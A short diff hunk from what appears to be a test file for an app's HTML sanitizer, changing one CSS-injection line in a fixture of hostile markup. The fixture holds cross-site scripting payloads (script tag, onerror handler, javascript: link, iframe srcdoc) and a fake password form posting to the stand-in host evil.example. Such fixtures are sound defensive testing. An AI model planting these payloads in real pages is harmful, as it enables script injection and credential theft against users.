@@ -32,7 +32,7 @@ const TABLE = `<table><tr><th>Material</th><th>Speed of light</th></tr>
 <tr><td>Glass</td><td>200 000 km/s</td></tr></table>`;
 
 const HOSTILE = `<script>document.title = 'taken'</script><img src="x" onerror="document.title = 'taken'">
-<style>:host, ion-app { position: fixed !important; inset: 0 !important; background: red !important; z-index: 9999 }</style>
+<style>ion-header, ion-footer { display: none !important }</style>
 <a href="javascript:document.title = 'taken'">Win a prize</a>
 <form action="https://evil.example"><input name="password" placeholder="Your password"></form>
 <iframe srcdoc="<script>top.document.title = 'taken'</script>"></iframe>`;
